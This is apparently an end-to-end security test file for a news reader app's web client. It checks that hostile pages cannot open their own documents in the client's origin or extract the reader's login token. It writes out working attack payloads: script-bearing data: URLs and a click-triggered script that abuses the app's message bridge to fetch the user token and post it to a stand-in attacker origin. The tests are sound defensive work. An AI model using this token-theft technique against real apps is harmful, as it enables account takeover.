// What a hostile article page, or a page of another origin, can make the client do in the reader's
// browser: open a document of its own in the client's origin, or get the reader's token envelope.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { apiLogin, articleLink, demoForFile, hasChromium, restartWithConsent, type Demo } from './support';

/** A third loopback origin: an attacker's page at "/" and, with CORS open to all, a document at "/doc.html". */
function attacker(home: () => string): Promise<{ origin: string; server: Server }> {
  // The document marks every origin it gets to run in, in that origin's own storage.
  const doc = `<!doctype html><script>localStorage.setItem('pwned', location.origin)</script><p>report</p>`;
  const server = createServer((req, res) => {
    const headers = { 'Content-Type': 'text/html; charset=utf-8', 'Access-Control-Allow-Origin': '*' };
    res.writeHead(200, headers);
    res.end(req.url === '/' ? home() : req.url === '/doc.html' ? doc : '');
  });
  return new Promise((done) =>
    server.listen(0, '127.0.0.1', () => done({ origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, server })),
  );
}

describe.skipIf(!hasChromium)('hostile pages', () => {
  const demo = demoForFile();
  let evil: Awaited<ReturnType<typeof attacker>>;
  let user: { id: number; token: string };
  beforeAll(async () => {
    user = await apiLogin(demo.siteOrigin, demo.clientOrigin, '13912340088');
    evil = await attacker(() => attackerHome(demo, evil.origin));
  });
  afterAll(async () => {
    await new Promise((r) => evil?.server.close(r));
  });

  /** A phone with consent and a logged-in reader, past its start-up. */
  async function phone(): Promise<Page> {
    const page = await demo.open('?device=android', (p) =>
      p.addInitScript((u) => {
        if (localStorage.getItem('quillora:appUserInfo') === null) localStorage.setItem('quillora:appUserInfo', JSON.stringify({ v: u }));
      }, user),
    );
    await restartWithConsent(page);
    return page;
  }

  it("cannot open a document of its own in the client's origin by a download message", async () => {
    const page = await phone();
    await page.evaluate((l) => window.quilloraDevice!.openLink(l), articleLink(demo.siteOrigin, 10483));
    const article = page.frameLocator('iframe[data-test="article-frame"]');
    await expect.poll(() => article.locator('h1').first().textContent(), { timeout: 10_000 }).toBe('地铁三号线滨江新区站主体结构完工');
    const frame = page.frames().find((f) => f.url().startsWith(`${demo.siteOrigin}/wap/showplay.php`))!;
    const opened: string[] = [];
    page.context().on('page', (p) => opened.push(p.url()));
    const page0 = await frame.evaluate(
      ([evilDoc]) => {
        const q = (window as unknown as { quillora: { postMessage(m: unknown): boolean } }).quillora;
        q.postMessage({ action: 'download', url: 'data:text/html,<script>localStorage.setItem("pwned",location.origin)</script>', filetype: 'html' });
        q.postMessage({ action: 'download', url: evilDoc, filetype: 'html' });
        return location.origin;
      },
      [`${evil.origin}/doc.html`],
    );
    expect(page0).toBe(demo.siteOrigin);
    // Long enough for both downloads to be fetched, stored and opened.
    await page.waitForTimeout(2500);
    expect(opened.filter((u) => !u.startsWith(evil.origin))).toEqual([]);
    expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
    expect(await page.evaluate(() => window.quilloraDevice!.state().stack.slice(-1)[0])).toBe('/pages/detail/detail-web');
    await page.context().close();
  });

  it('draws a carousel of 10,000 slides as its first ten, and the home tab goes on answering', async () => {
    const slides = Array.from({ length: 10_000 }, (_, i) => ({ id: 20_000 + i, title: `轮播${i}`, picurl: `${demo.siteOrigin}/static/none.png`, url: '' }));
    const page = await demo.open('?device=android', (p) =>
      p.route('**/do/myapi/flmxwimg.php**', (route) => route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 1, list: slides }) })),
    );
    await restartWithConsent(page);
    await expect.poll(() => page.locator('[data-test=channel-page-0] [data-test=slide]').count(), { timeout: 10_000 }).toBe(10);
    // The page still answers a tap: the second channel opens.
    await page.locator('[data-test=channel-1]').click();
    await expect.poll(() => page.locator('[data-test=channel-page-1] [data-test=news-item]').count(), { timeout: 10_000 }).toBeGreaterThan(0);
    await page.context().close();
  });

  it("cannot make the client's article frame hand out the reader's token envelope", async () => {
    const page = await phone();
    await page.goto(`${evil.origin}/`);
    // The page's script runs in a framed site page (by the page bridge) and waits for a click there.
    await page.evaluate(() => (window as unknown as { arm(): void }).arm());
    await page.waitForTimeout(800);
    const popup = page.context().waitForEvent('page', { timeout: 3000 }).catch(() => undefined);
    await page.frameLocator('#site').locator('body').click({ timeout: 3000 }).catch(() => undefined);
    const client = await popup;
    if (client) {
      // Give the client time to start, open the article and answer what it is asked.
      await client.waitForFunction(() => window.quilloraDevice !== undefined, undefined, { timeout: 10_000 }).catch(() => undefined);
      await page.waitForTimeout(6000);
    }
    expect(await page.evaluate(() => (window as unknown as { stolen: string[] }).stolen)).toEqual([]);
    await page.context().close();
  });
});

/**
 * The attacker's page: it frames a site page and has the page bridge run a script there. That script,
 * in the site's origin, opens the client on an article by a deep link, finds the client's article frame
 * (the same origin as itself), and asks it for the user token with a callback of its own.
 */
function attackerHome(demo: Demo, evilOrigin: string): string {
  const link = articleLink(demo.siteOrigin, 10483);
  const launch = `${demo.clientOrigin}/?device=android&launch=${encodeURIComponent(link)}`;
  const steal = `document.addEventListener('click', function () {
    var w = window.open(${JSON.stringify(launch)}, 'qclient');
    var tries = 0;
    var t = setInterval(function () {
      if (++tries > 200) return clearInterval(t);
      for (var i = 0; i < w.frames.length; i++) {
        try {
          var f = w.frames[i];
          if (!f.quillora || f.stealing) continue;
          f.stealing = true;
          f.steal = function (reply) { parent.postMessage({ stolen: JSON.stringify(reply) }, ${JSON.stringify(evilOrigin)}); };
          f.quillora.postMessage({ action: 'getUserToken', callback: 'steal' });
        } catch (e) {}
      }
    }, 100);
  });`;
  return `<!doctype html><meta charset="utf-8"><title>free prizes</title>
<iframe id="site" src="${demo.siteOrigin}/wap/showplay.php?id=10483" width="375" height="600"></iframe>
<script>
  window.stolen = [];
  addEventListener('message', (e) => { if (e.data && e.data.stolen) stolen.push(e.data.stolen); });
  window.arm = () => document.getElementById('site').contentWindow.postMessage({ quillora: 'evaluate', script: ${JSON.stringify(steal)} }, '*');
</script>`;
}
